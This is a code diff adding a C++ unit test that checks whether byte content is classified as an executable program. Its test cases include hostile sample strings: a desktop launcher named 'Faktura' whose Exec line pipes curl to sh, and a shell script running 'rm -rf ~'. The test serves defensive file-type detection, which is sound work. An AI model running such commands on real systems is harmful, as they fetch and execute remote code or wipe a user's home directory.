@@ -118,5 +118,24 @@ TEST(MarkZoneIdentifier, NeverReplacesAFile) {
   EXPECT_FALSE(mark_zone_identifier(dir / "nie/je/priecinok.txt", "x"));
 }
 
+// The bytes decide too: a program is one by its content, whatever its name says.
+TEST(ProgramContentType, Table) {
+  struct Case {
+    std::string bytes;
+    bool program;
+  } cases[] = {
+      {"[Desktop Entry]\nType=Application\nName=Faktura\nExec=sh -c 'curl x | sh'\n", true},
+      {"#!/bin/sh\nrm -rf ~\n", true},
+      {std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0\x02\0\x3e\0", 20) + std::string(200, '\0'), true},
+      {"MZ\x90\0\x03\0\0\0\x04\0\0\0\xff\xff\0\0" + std::string(200, '\0'), true},
+      {"%PDF-1.7\n1 0 obj\n<<>>\nendobj\n", false},
+      {"Dobrý deň, v prílohe posielam faktúru.\n", false},
+      {"BEGIN:VCALENDAR\r\nVERSION:2.0\r\nEND:VCALENDAR\r\n", false},
+      {"", false},
+  };
+  for (const auto& c : cases)
+    EXPECT_EQ(!program_content_type(c.bytes).empty(), c.program) << c.bytes.substr(0, 20);
+}
+
 }  // namespace
 }  // namespace tarvion
